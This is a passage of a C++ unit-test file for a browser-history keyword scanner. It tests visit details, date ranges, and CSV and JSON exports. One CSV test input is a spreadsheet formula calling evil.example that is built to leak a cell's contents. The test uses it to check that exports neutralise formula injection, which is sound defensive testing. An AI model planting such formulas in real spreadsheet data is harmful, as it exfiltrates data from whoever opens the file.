// SPDX-License-Identifier: GPL-3.0-or-later
// The details of a match (visit count, last visit, profile, store) as the engine reads them,
// the export formats that carry them, the range of last visits, and the sources of another
// home.
#include <gtest/gtest.h>

#include <QBuffer>
#include <QDateTime>
#include <QDir>
#include <QFile>
#include <QJsonDocument>
#include <QJsonObject>
#include <QJsonValue>

#include <algorithm>
#include <atomic>
#include <ctime>
#include <functional>
#include <limits>
#include <optional>
#include <vector>

#include "records/ExportFormats.h"
#include "records/RecordFormat.h"
#include "records/RecordWriter.h"
#include "records/ResultRows.h"
#include "scan/ScanEngine.h"
#include "scan/ScanTestSupport.h"
#include "scan/VisitRange.h"
#include "sources/ScanSources.h"
#include "sources/StoreTables.h"
#include "support/TestSupport.h"

using namespace norvik;
using namespace norvik::test;

namespace {

// Counts progress steps and gathers, in one list, the path or folder of each reported store
// problem, whatever its kind. The reason texts are dropped, so a test can only ask whether a
// problem came up and where.
class QuietEvents : public ScanEvents {
 public:
  void progressSetMax(int) override {}
  void progressStep() override { ++steps; }
  void progressReset() override {}
  void storeNotCopied(const QString& path, const QString&) override { problems << path; }
  void storeChangedWhileRead(const QString& path) override { problems << path; }
  void storeCutShort(const QString& path, const QString&, bool) override { problems << path; }
  void noStoreCopied(const QString& folder, const QString&) override { problems << folder; }
  int steps = 0;
  QStringList problems;
};

// Keeps "keyword|title|visits|lastVisit|profile|store" for every record; "-" for none.
class DetailSink : public RecordSink {
 public:
  void begin(const QStringList& keywords) override { keywords_ = keywords; }
  void entryDetails(const EntryDetails& d) override {
    details_ = d;
    given_ = true;
  }
  void entryUtf8(const char* title, qsizetype titleSize, const char*, qsizetype, int) override {
    take(QString::fromUtf8(title, titleSize));
  }
  void entry(const QString& title, const QString&, int) override { take(title); }
  bool wantsDetails() const override { return wants; }
  void add(int keyword) override {
    const auto n = [](const std::optional<qint64>& v) {
      return v ? QString::number(*v) : QStringLiteral("-");
    };
    records << QStringList{keywords_[keyword],    title_,           n(current_.visits),
                           n(current_.lastVisit), current_.profile, current_.store}
                   .join(u'|');
  }
  QStringList records;
  int withoutDetails = 0;
  bool wants = true;

 private:
  // Both entry forms end here. The parked details are used up by one entry: given_ is cleared, so
  // a later entry without details gets empty ones and does not inherit those of the entry before.
  void take(const QString& title) {
    title_ = title;
    if (!given_) ++withoutDetails;
    current_ = given_ ? details_ : EntryDetails();
    given_ = false;
  }
  QStringList keywords_;
  EntryDetails details_, current_;
  // True from entryDetails() until the next entry takes the details.
  bool given_ = false;
  QString title_;
};

QStringList scanDetails(const QStringList& keywords, const QList<ScanSource>* sources = nullptr,
                        int* withoutDetails = nullptr, bool wantsDetails = true) {
  DetailSink sink;
  sink.wants = wantsDetails;
  QuietEvents events;
  ScanEngine engine(sink, events, [] { return false; });
  engine.setIEHistoryNames([] { return QStringList(); });
  if (sources) engine.setSources(*sources);
  EXPECT_TRUE(engine.run(keywords));
  EXPECT_TRUE(events.problems.isEmpty()) << events.problems.join(", ").toStdString();
  if (withoutDetails) *withoutDetails = sink.withoutDetails;
  return sink.records;
}

// 2026-12-20T21:12:27Z
constexpr qint64 aVisitMs = 1797801147000;
constexpr qint64 chromiumEpochUs = 11644473600LL * 1000000;
// 9999-12-31T23:59:59.999Z
constexpr qint64 lastShownMs = 253402300799999;

}  // namespace

TEST(Visits, StoreTimesBecomeMillisecondsSince1970) {
  struct Case {
    VisitClock clock;
    qint64 value;
    std::optional<qint64> ms;
  } cases[] = {
      {VisitClock::chromiumMicros, 0, std::nullopt},
      {VisitClock::chromiumMicros, chromiumEpochUs, std::nullopt},
      {VisitClock::chromiumMicros, chromiumEpochUs + aVisitMs * 1000 + 999, aVisitMs},
      {VisitClock::chromiumMicros, chromiumEpochUs + 1000, 1},
      {VisitClock::unixMicros, 0, std::nullopt},
      {VisitClock::unixMicros, -5, std::nullopt},
      {VisitClock::unixMicros, aVisitMs * 1000 + 1, aVisitMs},
      {VisitClock::unixMillis, 0, std::nullopt},
      {VisitClock::unixMillis, aVisitMs, aVisitMs},
      {VisitClock::unixSeconds, -1, std::nullopt},
      {VisitClock::unixSeconds, aVisitMs / 1000, aVisitMs},
      {VisitClock::unixSeconds, std::numeric_limits<qint64>::max(), std::nullopt},
      {VisitClock::none, 12345678, std::nullopt},
      // The last millisecond of 9999 is a time; one after it, or any later, is none.
      {VisitClock::unixMicros, lastShownMs * 1000 + 999, lastShownMs},
      {VisitClock::unixMicros, (lastShownMs + 1) * 1000, std::nullopt},
      {VisitClock::unixMicros, std::numeric_limits<qint64>::max(), std::nullopt},
      {VisitClock::chromiumMicros, chromiumEpochUs + lastShownMs * 1000, lastShownMs},
      {VisitClock::chromiumMicros, chromiumEpochUs + (lastShownMs + 1) * 1000, std::nullopt},
      {VisitClock::chromiumMicros, std::numeric_limits<qint64>::max(), std::nullopt},
  };
  for (const Case& c : cases) EXPECT_EQ(visitTimeMs(c.clock, c.value), c.ms) << c.value;
}

// Three kinds of store in one home, each with one full entry and one with gaps. Chromium's count
// of 0 stays 0 while its time of 0 becomes none, and Firefox's NULLs give none for both. Opera's
// file has no visit count, its seconds become milliseconds (1370000000 to 1370000000000), and a
// time that is not a number gives none without losing the entry.
TEST(Visits, TheEngineHandsEachEntrysStoreValuesProfileAndPathBeforeIt) {
  FakeHome home;
  const QString chrome = storePlaces(home.path(), home.configPath()).chrome + "Profile 1/History";
  makeChromiumHistory(chrome, {{"http://kw.example/a", "kw a"},
                               {"http://kw.example/b", "kw b"},
                               {"http://other/", "no match"}});
  {
    // The block ends the connection's life before the scan opens the same file. The other blocks
    // around a Db do the same.
    Db db(chrome);
    db.exec("UPDATE urls SET visit_count = 7, last_visit_time = 13411000000123456 WHERE id = 1");
    db.exec("UPDATE urls SET visit_count = 0, last_visit_time = 0 WHERE id = 2");
  }
  const QString ff =
      storePlaces(home.path(), home.configPath()).firefox + "ab12.default-release/places.sqlite";
  makeFirefoxPlaces(ff, {{"http://kw.example/f", "kw f"}, {"http://kw.example/g", "kw g"}});
  {
    Db db(ff);
    db.exec(
        "UPDATE moz_places SET visit_count = 3, last_visit_date = 1797801147654321 WHERE id = 1");
    db.exec("UPDATE moz_places SET visit_count = NULL, last_visit_date = NULL WHERE id = 2");
  }
  writeFile(storePlaces(home.path(), home.configPath()).opera + "global_history.dat",
            "Opera kw\nhttp://opera.example/\n1370000000\n-1\nOld kw\nhttp://old.example/\n"
            "not a time\n-1\n");

  // Starts at a value no scan can count to, so the 0 checked below has to come from the sink.
  int withoutDetails = -1;
  const QStringList got = scanDetails({"kw"}, nullptr, &withoutDetails);
  EXPECT_EQ(withoutDetails, 0);
  const QString operaFolder = storePlaces(home.path(), home.configPath()).opera;
  const QString opera = QDir::toNativeSeparators(operaFolder + "global_history.dat");
  // The profile of Opera's history is the folder it lies in (".opera", "Opera" on Windows).
  const QString operaProfile = QDir(operaFolder).dirName();
  const QString chromePath = QDir::toNativeSeparators(chrome),
                ffPath = QDir::toNativeSeparators(ff);
  // 13411000000123456 µs since 1601 is 1766526400123 ms since 1970.
  const QStringList expected = {
      "kw|kw a|7|" + QString::number((13411000000123456LL - chromiumEpochUs) / 1000) +
          "|Profile 1|" + chromePath,
      "kw|kw b|0|-|Profile 1|" + chromePath,
      "kw|kw f|3|1797801147654|ab12.default-release|" + ffPath,
      "kw|kw g|-|-|ab12.default-release|" + ffPath,
      "kw|Opera kw|-|1370000000000|" + operaProfile + "|" + opera,
      "kw|Old kw|-|-|" + operaProfile + "|" + opera,
  };
  // Compares the whole list, so the order of the stores counts too: Chromium, Firefox, Opera. The
  // entry titled "no match" must leave no record.
  EXPECT_EQ(got, expected);
}

// qutebrowser's History holds a row per visit: the scan gives one entry per address, its
// visits counted, its latest visit and that visit's title, however far apart its visits lie
// in a store large enough to be read in chunks; without details just as many entries.
TEST(Visits, ATableOfVisitsGivesOneEntryPerAddress) {
  FakeHome home;
  const QString store = home.path() + "/data/qutebrowser/history.sqlite";
  makeQutebrowserHistory(store, {});
  {
    Db db(store);
    db.exec(
        "INSERT INTO History VALUES('http://a.example/', 'kw old title', 100, 0);"
        "WITH RECURSIVE n(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM n WHERE i < 25000)"
        " INSERT INTO History SELECT 'http://filler.example/' || i, 'x', i, 0 FROM n;"
        "INSERT INTO History VALUES('http://b.example/', 'kw b', 5, 0);"
        "INSERT INTO History VALUES('http://a.example/', 'kw new title', 1797801147, 0);"
        "INSERT INTO History VALUES('http://a.example/', 'kw middle title', 2000, 1);");
  }
  const QList<ScanSource> sources = {
      {groupQutebrowser, StoreKind::qutebrowser, {home.path() + "/data/qutebrowser/"}}};
  const QString tail = "|qutebrowser|" + QDir::toNativeSeparators(store);
  EXPECT_EQ(scanDetails({"kw"}, &sources),
            QStringList({"kw|kw new title|3|" + QString::number(aVisitMs) + tail,
                         "kw|kw b|1|5000" + tail}));
  EXPECT_EQ(scanDetails({"kw"}, &sources, nullptr, false),
            QStringList({"kw|kw new title|-|-" + tail, "kw|kw b|-|-" + tail}));
  // The bar counts the entries, not the visits.
  DetailSink sink;
  QuietEvents events;
  ScanEngine engine(sink, events, [] { return false; });
  engine.setSources(sources);
  EXPECT_TRUE(engine.run({"filler"}));
  EXPECT_EQ(events.steps, 25002);
  EXPECT_EQ(sink.records.size(), 25000);
}

// The window's rows of a scan carry what the engine hands over for each entry: the same
// visits, last visits, profiles and stores, row for row.
TEST(Visits, TheWindowsRowsOfAScanCarryEachEntrysDetails) {
  FakeHome home;
  const QString chrome = storePlaces(home.path(), home.configPath()).chrome + "Default/History";
  makeChromiumHistory(chrome, {{"http://kw.example/a", "kw a"}, {"http://kw.example/b", "kw b"}});
  {
    Db db(chrome);
    db.exec("UPDATE urls SET visit_count = 7, last_visit_time = 13411000000123456 WHERE id = 1");
    db.exec("UPDATE urls SET visit_count = 2, last_visit_time = 0 WHERE id = 2");
  }
  const QString ff =
      storePlaces(home.path(), home.configPath()).firefox + "x.default/places.sqlite";
  makeFirefoxPlaces(ff, {{"http://kw.example/f", "kw f; two"}});
  {
    Db db(ff);
    db.exec(
        "UPDATE moz_places SET visit_count = 3, last_visit_date = 1797801147654321 WHERE id = 1");
  }
  const QStringList expected = scanDetails({"kw", "two"});
  ASSERT_EQ(expected.size(), 4);

  for (const bool duplicates : {false, true}) {
    SCOPED_TRACE(duplicates ? "duplicates removed" : "duplicates kept");
    FakeTarget target;
    TestJob job(&target);
    job.setRemoveDuplicates(duplicates);
    job.setStrKey("kw\r\ntwo");
    job.Execute();
    QStringList got;
    const auto n = [](const std::optional<qint64>& v) {
      return v ? QString::number(*v) : QStringLiteral("-");
    };
    for (qsizetype i = 0; i < target.compact.size(); ++i) {
      const CompactRow& r = target.compact.at(i);
      ASSERT_TRUE(r.hasDetails()) << i;
      got << QStringList{r.keyword->field,   unescapeField(fieldText(r.title())),
                         n(r.visits()),      n(r.lastVisit()),
                         r.store()->profile, r.store()->store}
                 .join(u'|');
    }
    EXPECT_EQ(got, expected);
  }
}

// The urls table here has neither visit_count nor last_visit_time, so a query that insisted on
// them would lose the whole store. The entries must still come, with "-" for both values. The
// titles lack the keyword, so the matches come from the addresses.
TEST(Visits, AStoreWithoutTheVisitColumnsStillGivesItsEntries) {
  FakeHome home;
  const QString path = storePlaces(home.path(), home.configPath()).chrome + "Default/History";
  {
    Db db(path);
    db.exec("CREATE TABLE urls(id INTEGER PRIMARY KEY, url LONGVARCHAR, title LONGVARCHAR)");
    db.exec("INSERT INTO urls(url, title) VALUES('http://kw/1', 'one'), ('http://kw/2', 'two')");
  }
  const QString index =
      storePlaces(home.path(), home.configPath()).chrome + "Default/History Index 2013-05";
  // The index file lies in the same profile folder, so its entry reports the same profile,
  // Default, but its own path as the store.
  makeHistoryIndex(index, {{"http://kw/3", "three"}});
  EXPECT_EQ(scanDetails({"kw"}),
            QStringList({"kw|one|-|-|Default|" + QDir::toNativeSeparators(path),
                         "kw|two|-|-|Default|" + QDir::toNativeSeparators(path),
                         "kw|three|-|-|Default|" + QDir::toNativeSeparators(index)}));
}

TEST(Visits, ALargeStoreReadInChunksKeepsEveryRowsOwnValues) {
  // Past the size at which a store is stepped in chunks on two connections, and past a
  // batch, so rows held before the count and rows after it both keep their own values.
  FakeHome home;
  const QString path = storePlaces(home.path(), home.configPath()).chrome + "Default/History";
  // Derived from the engine's own threshold, so the test keeps reaching the chunked reading if
  // that constant changes.
  const int rows = int(ScanEngine::splitRowids) + 5000;
  // Every 997th row carries the keyword and the address never does, which spreads few matches over
  // the whole table.
  makeNumberedChromiumHistory(path, rows, "'http://site.example/' || i",
                              "CASE WHEN i % 997 = 0 THEN 'kw ' || i ELSE 'page' END");
  {
    Db db(path);
    // Both values follow from the row's id, so details attached to the wrong row show up as a
    // mismatch.
    db.exec(
        "UPDATE urls SET visit_count = id * 3, last_visit_time = 13300000000000000 + id * 1000");
  }
  const QStringList got = scanDetails({"kw"});
  ASSERT_EQ(got.size(), rows / 997);
  // Matches must come in id order, even though the store is read in chunks. For n = 1 the id is
  // 997, the title "kw 997", the visits 2991 and the last visit 1655526400000 + 997 =
  // 1655526400997 ms.
  for (int n = 1; n <= rows / 997; ++n) {
    const qint64 id = n * 997;
    const qint64 ms = (13300000000000000LL + id * 1000 - chromiumEpochUs) / 1000;
    EXPECT_EQ(got[n - 1], QStringLiteral("kw|kw %1|%2|%3|Default|").arg(id).arg(id * 3).arg(ms) +
                              QDir::toNativeSeparators(path));
  }
}

TEST(ExportFormats, CsvFieldsAreQuotedWhereNeededAndQuotesDoubled) {
  struct Case {
    QString title;
    std::string field;
  } cases[] = {
      {"plain", "plain"},
      {"a;b", "a;b"},
      {"a,b", "\"a,b\""},
      {"say \"hi\"", "\"say \"\"hi\"\"\""},
      {"two\r\nlines", "\"two\r\nlines\""},
      {"line\nfeed", "\"line\nfeed\""},
      {QString::fromUtf16(u"Caf\u00E9"), "Caf\xC3\xA9"},
      {QString(QChar(0xD800)) + "x", "\xEF\xBF\xBDx"},  // a lone surrogate
      {"", ""},
      // What a spreadsheet would take for a formula is text.
      {"=1+2 zq", "'=1+2 zq"},
      {"+1", "'+1"},
      {"-1", "'-1"},
      {"@SUM(A1)", "'@SUM(A1)"},
      {"\tx", "'\tx"},
      {"\rx", "\"'\rx\""},
      {"=HYPERLINK(\"http://evil.example/?leak=\"&C2,\"news\")",
       "\"'=HYPERLINK(\"\"http://evil.example/?leak=\"\"&C2,\"\"news\"\")\""},
      {"a=b-c", "a=b-c"},
      {" =x", " =x"},
  };
  for (const Case& c : cases) {
    std::string out;
    appendCsvRow(out, {u"kw", c.title, u"http://u/", groupEdge, nullptr});
    EXPECT_EQ(out, "kw," + c.field + ",http://u/,Microsoft Edge,7,,,,\r\n") << u8(c.title);
    // The same from the store's bytes, where they are well-formed.
    const QByteArray bytes = c.title.toUtf8();
    if (!isValidUtf8(bytes.toStdString()) || c.title.contains(QChar(0xD800))) continue;
    std::string fromBytes;
    appendCsvRow(fromBytes,
                 {u"kw", {}, {}, groupEdge, nullptr, true, bytes.toStdString(), "http://u/"});
    EXPECT_EQ(fromBytes, out) << u8(c.title);
  }
  EntryDetails d{12, aVisitMs + 999, "Profile 1", "/h/a,b/History"};
  std::string out;
  appendCsvRow(out, {u"kw", u"t", u"u", groupChrome, &d});
  EXPECT_EQ(out, "kw,t,u,Google Chrome,0,12,2026-12-20T21:12:27Z,Profile 1,\"/h/a,b/History\"\r\n");
  EXPECT_EQ(csvHeader(), "keyword,title,url,browser,code,visits,last_visit,profile,store\r\n");
  // Every text field, the numbers aside.
  EntryDetails lead{-1, std::nullopt, "=p", "@s"};
  out.clear();
  appendCsvRow(out, {u"-kw", u"t", u"+u", groupChrome, &lead});
  EXPECT_EQ(out, "'-kw,t,'+u,Google Chrome,0,-1,,'=p,'@s\r\n");
  out.clear();
  appendCsvRow(out, {u"-kw", {}, {}, groupChrome, &lead, true, "=t", "+u"});
  EXPECT_EQ(out, "'-kw,'=t,'+u,Google Chrome,0,-1,,'=p,'@s\r\n");
}

TEST(ExportFormats, JsonLinesEscapeEveryControlCharacterAndStayValidUtf8) {
  struct Case {
    QString title;
    std::string json;
  } cases[] = {
      {"plain; title", "\"plain; title\""},
      {"q\"b\\s/", "\"q\\\"b\\\\s/\""},
      {QString("\b\f\n\r\t"), "\"\\b\\f\\n\\r\\t\""},
      {QString(QChar(1)) + QChar(0x1F) + QChar(0) + QChar(0x7F), "\"\\u0001\\u001f\\u0000\x7F\""},
      {QString(QChar(0x2028)), "\"\\u2028\""},
      {QString(QChar(0xDC00)), "\"\xEF\xBF\xBD\""},
      {QString::fromUtf16(u"\U0001F600"), "\"\xF0\x9F\x98\x80\""},
      {"=1+2", "\"=1+2\""},  // JSON is no spreadsheet: the text as it is
  };
  for (const Case& c : cases) {
    std::string out;
    appendJsonRow(out, {u"kw", c.title, u"u", groupFirefox, nullptr});
    EXPECT_EQ(out, "{\"keyword\":\"kw\",\"title\":" + c.json +
                       ",\"url\":\"u\",\"browser\":\"Firefox\",\"code\":1,\"visits\":null,"
                       "\"last_visit\":null,\"profile\":\"\",\"store\":\"\"}\n")
        << u8(c.title);
    if (!c.title.contains(QChar(0xDC00))) {
      const std::string bytes = c.title.toUtf8().toStdString();
      std::string fromBytes;
      appendJsonRow(fromBytes, {u"kw", {}, {}, groupFirefox, nullptr, true, bytes, "u"});
      EXPECT_EQ(fromBytes, out) << u8(c.title);
    }
    // And a JSON reader takes it back as the text (the lone surrogate as U+FFFD).
    const QJsonDocument doc = QJsonDocument::fromJson(QByteArray::fromStdString(out));
    ASSERT_TRUE(doc.isObject()) << out;
    QString back = c.title;
    back.replace(QChar(0xDC00), QChar(0xFFFD));
    EXPECT_EQ(doc.object().value("title").toString(), back);
  }
  EntryDetails d{0, aVisitMs, "x.default", "C:\\p"};
  std::string out;
  appendJsonRow(out, {u"kw", u"t", u"u", groupVivaldi, &d});
  EXPECT_EQ(out,
            "{\"keyword\":\"kw\",\"title\":\"t\",\"url\":\"u\",\"browser\":\"Vivaldi\",\"code\":9,"
            "\"visits\":0,\"last_visit\":\"2026-12-20T21:12:27Z\",\"profile\":\"x.default\","
            "\"store\":\"C:\\\\p\"}\n");
}

// Each rejected case breaks one rule of UTF-8: the upper limit, the length, the shortest form, the
// ban on surrogates, or the place of a continuation byte. The valid ones include the highest code
// point, so the limit is tested from both sides.
TEST(ExportFormats, OnlyWellFormedUtf8IsTakenAsItIs) {
  struct Case {
    std::string bytes;
    bool valid;
  } cases[] = {
      {"", true},
      {"plain ascii", true},
      {"Caf\xC3\xA9", true},
      {"\xE2\x80\xA8", true},
      {"\xF0\x9F\x98\x80", true},
      {"\xF4\x8F\xBF\xBF", true},   // U+10FFFF
      {"\xF4\x90\x80\x80", false},  // past U+10FFFF
      {"\xC3", false},              // cut short
      {"\xC0\xAF", false},          // overlong
      {"\xE0\x80\xAF", false},      // overlong
      {"\xED\xA0\x80", false},      // a surrogate
      {"\x80", false},              // a lone continuation byte
      {"\xFF", false},
      {"a\xC3(", false},
  };
  for (const Case& c : cases) EXPECT_EQ(isValidUtf8(c.bytes), c.valid) << c.bytes;
  // The writer gives invalid bytes as U+FFFD, valid ones as they are.
  QBuffer out;
  out.open(QIODevice::WriteOnly);
  RecordWriter writer(&out, false);
  writer.setFormat(OutputFormat::jsonl);
  writer.begin({"kw"});
  // In the first title the byte C3 starts a sequence that "(" does not continue. Only C3 may be
  // replaced; the "(" must survive. The second title is valid, so its bytes stay and just the tab
  // is escaped.
  for (const QByteArray& title : {QByteArray("bad \xC3("), QByteArray("good \xC3\xA9\t")}) {
    writer.entryUtf8(title.constData(), title.size(), "u", 1, 0);
    writer.add(0);
  }
  ASSERT_TRUE(writer.flush());
  const QList<QByteArray> lines = out.data().split('\n');
  // Two records make three pieces, as the split leaves an empty one after the last line feed.
  ASSERT_EQ(lines.size(), 3);
  EXPECT_TRUE(lines[0].contains("\"title\":\"bad \xEF\xBF\xBD(\"")) << lines[0].toStdString();
  EXPECT_TRUE(lines[1].contains("\"title\":\"good \xC3\xA9\\t\"")) << lines[1].toStdString();
}

TEST(ExportFormats, EveryGroupHasItsBrowserName) {
  const char* names[] = {"Google Chrome",
                         "Firefox",
                         "Opera",
                         "Internet Explorer",
                         "RockMelt",
                         "Comodo Dragon",
                         "Chromium",
                         "Microsoft Edge",
                         "Brave",
                         "Vivaldi",
                         "GNOME Web",
                         "Falkon",
                         "qutebrowser",
                         "LibreWolf",
                         "Waterfox",
                         "Floorp",
                         "Zen Browser",
                         "Pale Moon",
                         "SeaMonkey",
                         "Google Chrome Beta",
                         "Google Chrome Dev",
                         "Google Chrome Canary",
                         "Microsoft Edge Beta",
                         "Microsoft Edge Dev",
                         "Yandex Browser",
                         "Thorium",
                         "ungoogled-chromium",
                         "Opera GX",
                         "Arc"};
  static_assert(std::size(names) == browserGroupCount);
  for (int code = 0; code < browserGroupCount; ++code)
    EXPECT_EQ(browserName(code), QString::fromLatin1(names[code])) << code;
  EXPECT_EQ(isoUtc(0), "1970-01-01T00:00:00Z");
  EXPECT_EQ(isoUtc(-1), "1969-12-31T23:59:59Z");
}

// Picks the edges of the calendar: 2000 is a leap year, 2100 is not, and the years 1 and 9999
// still fill four digits. The loop then runs from 1900 to 2300 in steps of 7777777 s, which is 90
// days and 1777 s, so the time of day shifts with each step as well as the date.
TEST(ExportFormats, LastVisitsAreTheCalendarsUtcSeconds) {
  struct Case {
    qint64 ms;
    const char* text;
  } cases[] = {
      {951782400000, "2000-02-29T00:00:00Z"},    {951868799999, "2000-02-29T23:59:59Z"},
      {4107542399000, "2100-02-28T23:59:59Z"},   {4107542400000, "2100-03-01T00:00:00Z"},
      {-62135596800000, "0001-01-01T00:00:00Z"}, {253402300799000, "9999-12-31T23:59:59Z"},
      {1797801147000, "2026-12-20T21:12:27Z"},   {-86400000, "1969-12-31T00:00:00Z"},
  };
  for (const Case& c : cases) EXPECT_EQ(isoUtc(c.ms), c.text) << c.ms;
  // And every few hours of four centuries as Qt's calendar says.
  for (qint64 s = -2208988800; s < 10413792000; s += 7777777)
    EXPECT_EQ(isoUtc(s * 1000), QDateTime::fromSecsSinceEpoch(s, Qt::UTC).toString(Qt::ISODate))
        << s;
}

// A duplicate is judged by keyword, title, address and code, not by the details. The first one
// seen stays and its details with it: visits 1 from /a/History, not 2 from /b/History.
TEST(ExportFormats, TheWriterGivesTheEntriesOwnTextsAndTakesDuplicatesByTheirDumpLine) {
  for (const bool removeDuplicates : {false, true}) {
    QBuffer out;
    out.open(QIODevice::WriteOnly);
    RecordWriter writer(&out, removeDuplicates);
    writer.setFormat(OutputFormat::csv);
    writer.begin({"kw"});
    EntryDetails a{1, aVisitMs, "Default", "/a/History"};
    // Has no last visit, so when this row is kept its last_visit column is empty between two
    // filled ones.
    EntryDetails b{2, std::nullopt, "Profile 1", "/b/History"};
    const QByteArray t = "News; today", u = "http://n/";
    writer.entryDetails(a);
    writer.entryUtf8(t.constData(), t.size(), u.constData(), u.size(), 0);
    writer.add(0);
    // The same dump line from another store: a duplicate, details or not.
    writer.entryDetails(b);
    writer.entryUtf8(t.constData(), t.size(), u.constData(), u.size(), 0);
    writer.add(0);
    // An entry without details before it has none.
    writer.entry("Opera; page", "http://o/", 2);
    writer.add(0);
    ASSERT_TRUE(writer.flush());
    std::string expected = csvHeader();
    expected +=
        "kw,News; today,http://n/,Google Chrome,0,1,2026-12-20T21:12:27Z,Default,"
        "/a/History\r\n";
    if (!removeDuplicates)
      expected += "kw,News; today,http://n/,Google Chrome,0,2,,Profile 1,/b/History\r\n";
    expected += "kw,Opera; page,http://o/,Opera,2,,,,\r\n";
    EXPECT_EQ(out.data().toStdString(), expected) << removeDuplicates;
    // The header is not counted: the output has one more line than this.
    EXPECT_EQ(writer.lineCount(), removeDuplicates ? 2 : 3);
  }
}

// A bound with less precision covers the whole span it names: as a last bound, a date runs to its
// final millisecond, a minute to 59.999 s and a second to .999. An offset or Z in the text wins
// over the local zone, so 23:12:27+02:00 and 21:12:27Z are the same instant. Outer spaces are
// ignored, but one-digit months, impossible dates and trailing text give no value.
TEST(VisitRange, DatesAndTimesParseToTheirFirstOrLastInstant) {
  const ScopedEnv tz("TZ", "CET-1");  // an hour ahead of UTC, no summer time
  // The C library reads TZ again only when told to, so this has to follow the change of the
  // variable.
  tzset();
  struct Case {
    QString text;
    bool last;
    std::optional<qint64> ms;
  } cases[] = {
      {"2026-12-20", false, 1797721200000},  // 2026-12-19T23:00:00Z
      {"2026-12-20", true, 1797721200000 + 86400000 - 1},
      {"2026-12-20T22:12:27", false, aVisitMs},
      {"2026-12-20 22:12:27", true, aVisitMs + 999},
      {"2026-12-20 22:12", true, aVisitMs - 27000 + 59999},
      {"2026-12-20T21:12:27Z", false, aVisitMs},
      {"2026-12-20T21:12:27z", false, aVisitMs},
      {"2026-12-20T23:12:27+02:00", false, aVisitMs},
      {"2026-12-20T19:12:27-0200", false, aVisitMs},
      {" 2026-12-20 ", false, 1797721200000},
      {"2026-13-01", false, std::nullopt},
      {"2026-02-30", false, std::nullopt},
      {"2026-1-1", false, std::nullopt},
      {"2026-12-20 25:00", false, std::nullopt},
      {"2026-12-20T10:00+24:00", false, std::nullopt},
      {"yesterday", false, std::nullopt},
      {"", false, std::nullopt},
      {"2026-12-20x", false, std::nullopt},
  };
  for (const Case& c : cases)
    EXPECT_EQ(parseVisitBound(c.text, c.last), c.ms) << u8(c.text) << " last " << c.last;
}

TEST(VisitRange, AMidnightTheClocksSkipStandsForTheStartOfThatDay) {
  // Chile's clocks go from 2026-09-05 24:00 (UTC-4) to 2026-09-06 01:00 (UTC-3).
#ifdef _WIN32
  GTEST_SKIP() << "Windows' C run-time takes no zone rules from TZ, only a name and offset";
#endif
  // The clock change comes from the system's zone files, so without this one there is nothing to
  // test against.
  if (!QFile::exists("/usr/share/zoneinfo/America/Santiago")) GTEST_SKIP() << "no zone data";
  const ScopedEnv tz("TZ", "America/Santiago");
  tzset();
  const qint64 dayStarts = 1788667200000;  // 2026-09-06T04:00:00Z
  // Midnight and 00:30 do not exist on this day, and both fall on the first instant that does.
  // That is 01:00 at UTC-3, or 04:00Z, and the day before ends one millisecond earlier, with no
  // gap or overlap between the two days.
  EXPECT_EQ(parseVisitBound("2026-09-06", false), dayStarts);
  EXPECT_EQ(parseVisitBound("2026-09-05", true), dayStarts - 1);
  EXPECT_EQ(parseVisitBound("2026-09-06 00:30", false), dayStarts);
  EXPECT_EQ(parseVisitBound("2026-09-06 01:00", false), dayStarts);
}

// Both ends of the range are inclusive and an absent end is open. The entry without a last visit
// gets through none of the ranges, not even those open on one side.
TEST(VisitRange, OnlyEntriesLastVisitedInTheRangeGetThrough) {
  FakeHome home;
  const QString path = storePlaces(home.path(), home.configPath()).chrome + "Default/History";
  makeChromiumHistory(path, {{"http://kw/early", "early"},
                             {"http://kw/inside", "inside"},
                             {"http://kw/late", "late"},
                             {"http://kw/never", "never"}});
  {
    Db db(path);
    // Chromium microseconds for aVisitMs. Adding or taking away 1000 moves the visit by exactly
    // one millisecond, the smallest step the range can tell apart.
    const qint64 base = chromiumEpochUs + aVisitMs * 1000;
    db.exec(QByteArray("UPDATE urls SET last_visit_time = CASE id WHEN 1 THEN " +
                       QByteArray::number(base - 1000) + " WHEN 2 THEN " +
                       QByteArray::number(base) + " WHEN 3 THEN " +
                       QByteArray::number(base + 1000) + " ELSE 0 END")
                .constData());
  }
  struct Case {
    VisitRange range;
    QStringList titles;
  } cases[] = {
      {{aVisitMs, aVisitMs}, {"inside"}},
      {{aVisitMs, std::nullopt}, {"inside", "late"}},
      {{std::nullopt, aVisitMs}, {"early", "inside"}},
      {{aVisitMs - 1, aVisitMs + 1}, {"early", "inside", "late"}},
      {{aVisitMs + 2, std::nullopt}, {}},
  };
  for (const Case& c : cases) {
    DetailSink sink;
    // The filter stands between engine and sink: the engine writes to it, and it passes on only
    // what lies in the range.
    VisitRangeFilter filter(sink, c.range);
    QuietEvents events;
    ScanEngine engine(filter, events, [] { return false; });
    engine.setIEHistoryNames([] { return QStringList(); });
    ASSERT_TRUE(engine.run({"kw"}));
    QStringList titles;
    for (const QString& r : sink.records) titles << r.section(u'|', 1, 1);
    EXPECT_EQ(titles, c.titles);
    EXPECT_EQ(events.steps, 4);  // every row is still a step
  }
}

// The values of a store's last-visit column that a range takes in are exactly those whose
// time it holds: every clock, around every edge of its unit, the none values and the years.
TEST(VisitRange, TheValuesOfARangeAreThoseWhoseTimesItHolds) {
  const qint64 t = aVisitMs;
  const std::optional<qint64> none;
  const VisitRange ranges[] = {
      {t, none},           {none, t},           {t, t},
      {t + 1, t + 999},    {t - 999, t + 1},    {t + 1, t},
      {1, none},           {none, 0},           {none, 1},
      {-5000, 5000},       {lastShownMs, none}, {none, lastShownMs + 5},
      {t + 500, t + 1500},
  };
  const VisitClock clocks[] = {VisitClock::chromiumMicros, VisitClock::unixMicros,
                               VisitClock::unixMillis, VisitClock::unixSeconds};
  for (const VisitClock clock : clocks) {
    // A time in the clock's own unit, and how many values one millisecond takes.
    const auto value = [clock](qint64 ms) -> qint64 {
      switch (clock) {
        case VisitClock::chromiumMicros:
          return chromiumEpochUs + ms * 1000;
        case VisitClock::unixMicros:
          return ms * 1000;
        case VisitClock::unixSeconds:
          return ms / 1000;
        default:
          return ms;
      }
    };
    std::vector<qint64> values = {0,
                                  -1,
                                  1,
                                  std::numeric_limits<qint64>::min(),
                                  std::numeric_limits<qint64>::max(),
                                  chromiumEpochUs};
    for (const qint64 ms : {t - 1000, t - 1, t, t + 1, t + 999, t + 1000, t + 1500, qint64(1),
                            qint64(999), qint64(1000), lastShownMs, lastShownMs + 1})
      for (const qint64 d : {-1001, -1000, -999, -1, 0, 1, 999, 1000, 1001})
